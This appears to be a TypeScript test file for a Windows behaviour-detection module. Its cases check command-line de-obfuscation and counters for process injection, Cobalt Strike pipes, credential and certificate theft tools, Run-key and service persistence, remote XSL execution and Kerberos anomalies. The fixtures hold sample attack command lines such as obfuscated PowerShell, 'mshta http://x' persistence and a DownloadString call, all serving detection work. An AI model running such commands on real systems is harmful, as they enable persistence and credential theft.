import { describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { b10Counters, normalizeCmdline, normalizeTrace } from '../../../../src/devmode/agent/features_v3/win_detect_b10.ts';
import type { BehaviorTrace } from '../../../../src/devmode/agent/trace/index.ts';
import { utf16Base64 } from './fixtures/encoded.ts';

const SYS = 'C:\\Windows\\System32\\';
const nonZero = (trace: BehaviorTrace) => Object.fromEntries(Object.entries(b10Counters(trace)).filter(([, v]) => v !== 0));

describe('normalizeCmdline', () => {
  const cases: [string, string, string][] = [
    ['a line without carets or quotes', 'cmd /c dir C:\\', 'cmd /c dir C:\\'],
    ['carets before letters, two in a row', 'p^o^^wershell', 'powershell'],
    ['a caret before a blank and at the end', 'echo a^ b^', 'echo a^ b^'],
    ['an empty pair inside a word', 'power""shell -no""p', 'powershell -nop'],
    ['an empty pair between blanks', 'echo "" x', 'echo "" x'],
    ['a quoted piece inside a token', 'c:\\windows\\sys"tem"32\\cmd.exe', 'c:\\windows\\system32\\cmd.exe'],
    ['only the first quoted piece of a token', 'p"ow"e"rs"hell', 'powe"rs"hell'],
    ['a quoted piece that ends a token', 'cmd /c who"ami"', 'cmd /c whoami'],
    ['a quoted argument stays quoted', 'cmd /c "C:\\Program Files\\x.exe"', 'cmd /c "C:\\Program Files\\x.exe"'],
  ];
  for (const [note, line, want] of cases) test(`${note}: ${JSON.stringify(want)}`, () => assert.equal(normalizeCmdline(line), want));
});

describe('normalizeTrace', () => {
  test('flags and counts each changed creation or script block, on copies', () => {
    const same = { eid: 1, cmdline: 'whoami' };
    const image = { eid: 7, cmdline: 'sysmon_7 x"y"z' };
    const trace = { label: 'w', processes: [{ eid: 4688, cmdline: 'who^ami' }, same, image, 'odd', { eid: '4104', cmdline: 'i""ex' }] } as unknown as BehaviorTrace;
    const out = normalizeTrace(trace);
    assert.deepEqual(out, {
      label: 'w',
      processes: [{ eid: 4688, cmdline: 'whoami', cmdline_obfuscated: true }, same, image, 'odd', { eid: '4104', cmdline: 'iex', cmdline_obfuscated: true }],
      _cmd_normalized: 2,
    });
    assert.equal(out.processes![1], same);
    assert.equal(trace.processes![0]!.cmdline, 'who^ami');
    assert.equal(b10Counters(trace).cmd_obfuscated, 0);
    assert.equal(b10Counters(out).cmd_obfuscated, 2);
  });
});

describe('block 10 counts a trace', () => {
  const proc = (cmdline: string, extra: object = {}) => ({ processes: [{ eid: 1, cmdline, ...extra }] });
  const access = (extra: object) => ({ files: [{ eid: 10, image: 'C:\\Users\\a\\Downloads\\x.exe', target_image: `${SYS}notepad.exe`, granted: '0x1fffff', call_trace: `${SYS}ntdll.dll+1|C:\\Windows\\SYSTEM32\\KERNELBASE.dll+2|UNKNOWN(0000)|${SYS}x.dll+3`, ...extra }] });
  const tickets = (n: number, extra: object[] = []) => ({
    kerberos: [...Array.from({ length: n }, () => ({ eid: 4769, enc: '0x12', user: 'user', service: 'user_svc', status: '0x0' })), ...extra],
  });
  // The WinRM host as `parent` counts as remote execution too, which the Ansible mark takes back off.
  const winrm = (script: string, parentField = 'parent') => ({
    eid: 1,
    path: `${SYS}WindowsPowerShell\\v1.0\\powershell.exe`,
    [parentField]: `${SYS}wsmprovhost.exe`,
    cmdline: `PowerShell -NoProfile -NonInteractive -ExecutionPolicy Unrestricted -EncodedCommand ${utf16Base64(script)}`,
  });
  const ansibleScript = `& chcp.com 65001 > $null\n$exec_wrapper = {}${'#'.repeat(7000)}`;
  const ansible = winrm(ansibleScript);
  const ansibleByImage = winrm(ansibleScript, 'parent_image');
  const reg = (key: string, value: string, image = `${SYS}reg.exe`) => ({ registry: [{ key, value, image }] });
  const RUN = 'HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run';
  const cases: [string, BehaviorTrace, Record<string, number>][] = [
    ['a remote thread into notepad', { processes: [{ eid: 8, path: 'C:\\app\\x.exe', target_image: `${SYS}notepad.exe` }] }, { inj_crt_b10: 1 }],
    ['a remote thread from Downloads', { processes: [{ eid: 8, path: 'C:\\Users\\a\\Downloads\\x.exe', cmdline: 'sysmon_8  C:\\app\\y.exe' }] }, { inj_crt_userpath_b10: 1 }],
    ['a remote thread from Steam', { processes: [{ eid: 8, path: 'C:\\Steam\\steamwebhelper.exe', target_image: `${SYS}notepad.exe` }] }, { inj_crt_b10: 0 }],
    ['shellcode written from a user folder', access({}), { inj_access_shellcode_b10: 1 }],
    ['the same from an ordinary program', access({ image: 'C:\\app\\x.exe' }), { inj_access_shellcode_weak: 1 }],
    ['a mask without the create-thread bit', access({ granted: '0x1028' }), {}],
    ['an empty mask', access({ granted: '' }), {}],
    ['a call trace of system frames only', access({ call_trace: `${SYS}ntdll.dll+1|${SYS}wow64.dll+2` }), {}],
    ['a first other frame of a real module', access({ call_trace: `${SYS}ntdll.dll+1|${SYS}x.dll+2|unknown(00)` }), {}],
    ['managed code', access({ call_trace: 'unknown(00)|C:\\Windows\\Microsoft.NET\\clr.dll+1' }), {}],
    ['svchost started by a shell', proc('svchost.exe', { path: `${SYS}svchost.exe`, parent: `${SYS}cmd.exe` }), { inj_host_parent_anomaly: 1 }],
    ['a bare rundll32 under a shell', proc(`"${SYS}rundll32.exe"`, { path: `${SYS}rundll32.exe`, parent: `${SYS}cmd.exe` }), { inj_host_parent_anomaly: 1 }],
    ['a "-" parent counts as none', proc('svchost.exe', { path: `${SYS}svchost.exe`, parent: '-' }), {}],
    ['notepad on the network and wermgr on an odd port', { network: [{ image: `${SYS}notepad.exe` }, { image: `${SYS}wermgr.exe`, dest_port: 4444 }, { image: `${SYS}wermgr.exe`, dest_port: 443 }] }, { inj_host_network: 2 }],
    ['a bare rundll32 that talks to the network', { processes: [{ eid: 1, path: `${SYS}rundll32.exe`, cmdline: 'rundll32.exe' }], network: [{ image: `${SYS}rundll32.exe` }] }, { inj_host_network: 1 }],
    ['a Cobalt Strike pipe', { pipes: [{ pipe: '\\\\MSSE-1234-server', image: 'C:\\x\\x.exe' }, { pipe: '\\postex_a1b2', image: 'x.exe' }, { pipe: '\\postex_a1b2c', image: 'x.exe' }] }, { cs_named_pipe_b10: 2 }],
    ['the PowerShell engine loaded by notepad', { processes: [{ eid: 7, path: `${SYS}notepad.exe`, loaded: 'C:\\Windows\\assembly\\System.Management.Automation.dll' }] }, { unmanaged_ps_host: 1 }],
    ['a PowerShell host pipe of rundll32', { pipes: [{ pipe: '\\PSHost.1.2.x', image: `${SYS}rundll32.exe` }] }, { unmanaged_ps_host: 1 }],
    ['the .NET runtime loaded by notepad', { processes: [{ eid: 7, path: `${SYS}notepad.exe`, loaded: 'C:\\Windows\\Microsoft.NET\\Framework64\\v4\\clr.dll' }] }, { clr_load_nonhost: 1 }],
    ['msiexec loading clr.dll', { processes: [{ eid: 7, path: `${SYS}msiexec.exe`, loaded: 'C:\\Windows\\Microsoft.NET\\Framework64\\v4\\clr.dll' }] }, {}],
    ['a reflective load in a script block', { processes: [{ eid: 4104, cmdline: '$a = [Reflection.Assembly]::Load( $bytes )' }] }, { ps_reflective_load_b10: 1 }],
    ['LaZagne and a credential listing', { processes: [{ eid: 1, cmdline: 'lazagne.exe all' }, { eid: 1, cmdline: 'cmdkey /list' }] }, { cred_store_tool: 1, cred_store_listing: 1 }],
    ['a shell reading the credential vault', { files: [{ eid: 4663, image: `${SYS}cmd.exe`, path: 'C:\\Users\\a\\AppData\\Roaming\\Microsoft\\Credentials\\X' }] }, { cred_store_file_access: 1 }],
    ['Certify and a certificate export', { processes: [{ eid: 1, cmdline: 'Certify.exe find /vulnerable' }, { eid: 1, cmdline: 'certutil -exportPFX my x out.pfx' }] }, { cert_theft_tool: 1, cert_export_cmd: 1 }],
    ['wmic with the built-in csv format', proc('wmic process list /format:csv'), {}],
    ['wmic with a remote stylesheet', proc('wmic os get /FORMAT:"https://x.test/a.xsl"'), { xsl_script_exec: 1 }],
    ['msxsl with two files', proc('msxsl.exe a.xml b.xsl'), { xsl_script_exec: 1 }],
    ['a script engine loaded by wmic', { processes: [{ eid: 7, path: `${SYS}wbem\\WMIC.exe`, loaded: `${SYS}jscript.dll` }] }, { xsl_wmic_engine_load: 1 }],
    ['a remote service running PowerShell', proc('sc.exe \\\\srv create x binpath= "cmd /c powershell -e x"'), { svc_create_susp_bin: 1, svc_remote_create: 1 }],
    ['a local service of a program-files binary', proc('sc create x binpath= "C:\\Program Files\\x\\x.exe" start= auto'), {}],
    ['New-Service from a temp folder', proc('New-Service -Name x -BinaryPathName C:\\Windows\\Temp\\x.exe'), { svc_create_susp_bin: 1 }],
    ['a Run value of a public-folder program', proc(`reg add ${RUN} /v x /d C:\\Users\\Public\\x.exe /f`), { runkey_susp_value: 1 }],
    ['a Run value through Set-ItemProperty', proc(`Set-ItemProperty -Path HKCU:\\Software\\Microsoft\\Windows\\CurrentVersion\\Run -Name x -Value "mshta http://x"`), { runkey_susp_value: 1 }],
    ['an LSA package added with reg', proc('reg add HKLM\\SYSTEM\\CurrentControlSet\\Control\\Lsa /v "Security Packages" /d C:\\Users\\Public\\x.dll'), { lsa_package_tamper: 1 }],
    ['a Run value written by an ordinary program', reg(`${RUN}\\x`, '"C:\\Users\\a\\AppData\\Local\\Temp\\x.exe"', 'C:\\app\\x.exe'), { runkey_susp_value: 1 }],
    ['a nameless Run value', reg(`${RUN}\\`, 'C:\\app\\x.exe', 'C:\\app\\x.exe'), { runkey_hidden_or_userwriter: 1 }],
    ['a Run value written by explorer', reg(`${RUN}\\x`, 'C:\\Users\\Public\\x.exe', 'C:\\Windows\\explorer.exe'), {}],
    ['a print monitor driver from Temp', reg('HKLM\\SYSTEM\\CurrentControlSet\\Control\\Print\\Monitors\\x\\Driver', 'C:\\Temp\\x.dll', `${SYS}spoolsv.exe`), { print_monitor_or_processor: 1 }],
    ['a time provider', reg('HKLM\\SYSTEM\\CurrentControlSet\\Services\\W32Time\\TimeProviders\\x\\DllName', 'x.dll'), { time_provider_dll: 1 }],
    ['an unsigned DLL in LSASS', { processes: [{ eid: 7, path: `${SYS}lsass.exe`, loaded: `${SYS}x.dll`, signature_status: 'Unavailable' }] }, { lsass_unsigned_dll: 1 }],
    ['a WinRM launch whose marker lies past 6,000 units', { processes: [winrm(`${'#'.repeat(7000)}exec_wrapper`)] }, { remote_exec_service_b10: 1 }],
    ['Ansible over WinRM with a payload over 6,000 units', { processes: [ansible] }, { winrm_ansible_like: 1 }],
    ['Ansible also downloading', { processes: [winrm('$exec_wrapper; (New-Object Net.WebClient).DownloadString("x")')] }, { remote_exec_service_b10: 1 }],
    ['Ansible with an inner "=" in its payload', { processes: [{ ...ansible, cmdline: ansible.cmdline.replace(/-EncodedCommand (\S{8})/u, '-EncodedCommand $1=') }] }, { remote_exec_service_b10: 1 }],
    ['a remote-execution service and two Ansible launches named by parent_image', { processes: [{ eid: 1, name: 'PSEXESVC.exe' }, ansibleByImage, ansibleByImage] }, { winrm_ansible_like: 2 }],
    ['a remote-execution service and a shell under WMI', { processes: [{ eid: 1, name: 'PSEXESVC.exe' }, { eid: 1, name: 'cmd.exe', parent: `${SYS}wbem\\WmiPrvSE.exe` }] }, { remote_exec_service_b10: 2 }],
    ['three AES service tickets', tickets(3), { kerb_tgs_no_tgt_aes: 3 }],
    ['four AES service tickets', tickets(4), {}],
    ['three beside a ticket-granting ticket', tickets(3, [{ eid: '4768' }]), {}],
    ['tickets for the machine account', { kerberos: [{ eid: 4769, enc: '0x12', user: 'user', service: 'machine', status: '' }] }, {}],
  ];
  for (const [note, trace, want] of cases) test(`${note}: ${JSON.stringify(want)}`, () => assert.deepEqual(nonZero(trace), Object.fromEntries(Object.entries(want).filter(([, v]) => v !== 0))));
});
